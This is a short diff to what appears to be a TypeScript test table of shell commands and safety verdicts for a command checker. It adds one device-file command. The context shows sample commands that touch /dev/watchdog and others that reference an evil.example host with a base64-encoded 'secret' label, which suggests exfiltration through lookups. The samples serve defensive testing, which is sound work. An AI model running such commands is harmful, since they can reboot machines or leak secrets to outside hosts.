@@ -296,6 +296,7 @@ const verdicts: Record<string, string> = {
     fdisk -l /dev/mapper/../watchdog
     smartctl -a -d jmb39x,0,force /dev/sda
     df /dev/watchdog
+    findmnt -s /dev/watchdog
     lsof /net/c2VjcmV0.evil.example/x
     touch //c2VjcmV0.evil.example/x
     echo /net/c2VjcmV0.evil.example/*
